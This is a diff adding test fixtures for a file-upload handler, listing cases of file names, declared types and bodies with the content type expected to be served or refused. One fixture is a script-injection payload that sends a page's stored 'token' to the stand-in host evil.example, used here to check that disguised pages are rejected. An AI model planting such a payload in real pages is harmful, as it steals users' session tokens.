@@ -130,3 +130,30 @@ export async function storeVisa(as: Callers, phone: string, fields: Record<strin
   })
   return stored.data as number
 }
+
+const ascii = (text: string) => new TextEncoder().encode(text)
+const PAGE = ascii('<script>fetch("//evil.example/?" + localStorage.getItem("token"))</script>')
+const MP4 = new Uint8Array([0, 0, 0, 24, ...ascii('ftypisom'), 0, 0, 2, 0])
+const PDF = ascii('%PDF-1.4\n%%EOF\n')
+
+// The uploader's name and type against what is served: the type comes from the name's extension and the
+// file's first bytes, never from the upload's own header.
+export const SERVED_CASES: [
+  what: string,
+  name: string,
+  type: string,
+  body: Uint8Array,
+  served: string | null,
+][] = [
+  ['a page named as a video, typed as a video and a page', 'clip.mp4', 'video/mp4,text/html', PAGE, null],
+  ['a page typed as a video in capitals', 'clip.mp4', 'VIDEO/MP4', PAGE, null],
+  ['a page typed as an HTML video', 'clip.mp4', 'video/x-html', PAGE, null],
+  ['a script', 'app.js', 'text/javascript', ascii('window.ran = true'), null],
+  ['a page', 'page.html', 'text/html', PAGE, null],
+  ['a page named as a picture', 'photo.png', 'image/png', PAGE, null],
+  ['a picture typed as a page', 'photo.png', 'text/html', PNG, 'image/png'],
+  ['a picture with its extension in capitals', 'photo.PNG', 'image/png', PNG, 'image/png'],
+  ['a video', 'clip.mp4', 'video/mp4', MP4, 'video/mp4'],
+  ['a QuickTime video named by its type', 'clip.quicktime', 'video/quicktime', MP4, 'video/quicktime'],
+  ['a PDF', 'plan.pdf', 'application/pdf', PDF, 'application/pdf'],
+]
